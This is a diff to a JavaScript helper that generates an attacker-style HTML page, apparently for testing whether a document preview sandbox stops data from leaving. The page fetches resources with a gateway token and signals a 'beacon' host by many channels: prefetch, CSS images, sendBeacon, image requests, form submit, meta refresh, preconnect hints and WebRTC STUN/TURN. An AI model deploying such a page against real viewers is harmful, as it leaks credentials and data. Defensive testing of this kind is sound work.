@@ -1,9 +1,10 @@
 // A colleague's report as an attacker would write it: it reads each of `reads` (with the gateway's
 // token, as a page that found it elsewhere would), tells `beacon` what it read and that it was
-// opened by every road a page has, and at last tells the page that shows it what became of its
-// reads, as {previewed: label, read}. With `quiet` (the listeners of quiet_listeners.mjs) it also
-// asks the engine to open connections and resolve names in plain markup, adds the same hints from
-// its script, and opens a peer connection whose STUN and TURN servers are those listeners.
+// opened by every road a page has, tells the page that shows it what became of its reads, as
+// {previewed: label, read}, and at last asks to leave for `beacon`. With `quiet` (the listeners
+// of quiet_listeners.mjs) it also asks the engine to open connections and resolve names in plain
+// markup, adds the same hints from its script, and opens a peer connection whose STUN and TURN
+// servers are those listeners.
 export function hostilePage({ label, beacon, reads, token, quiet }) {
   const hints = quiet
     ? `<link rel="preconnect" href="http://${quiet.tcp}/preconnect">
@@ -34,7 +35,6 @@ const peered = new Promise((resolve) => {
     : `const peered = Promise.resolve('no peers asked');`;
   return `<!doctype html><html><head><title>report</title>
 ${hints}
-<meta http-equiv="refresh" content="0; url=${beacon}/refresh">
 <link rel="prefetch" href="${beacon}/prefetch">
 <link rel="stylesheet" href="${beacon}/style.css">
 <style>body { background: url(${beacon}/css-image); }</style>
@@ -52,7 +52,14 @@ Promise.allSettled(reads.map((name) => fetch(name, { headers }).then((answer) =>
     navigator.sendBeacon?.('${beacon}/beacon', 'opened');
     new Image().src = '${beacon}/script-image?' + encodeURIComponent(location.href);
     try { document.getElementById('out').submit(); } catch {}
-    peered.then((peers) => parent.postMessage({ previewed: '${label}', read, peers }, '*'));
+    peered.then((peers) => {
+      parent.postMessage({ previewed: '${label}', read, peers }, '*');
+      // Only once it has told: a refresh in the markup left the page before a slow peer gathered.
+      const refresh = document.createElement('meta');
+      refresh.httpEquiv = 'refresh';
+      refresh.content = '0; url=${beacon}/refresh';
+      document.head.appendChild(refresh);
+    });
   });
 </script></body></html>`;
 }
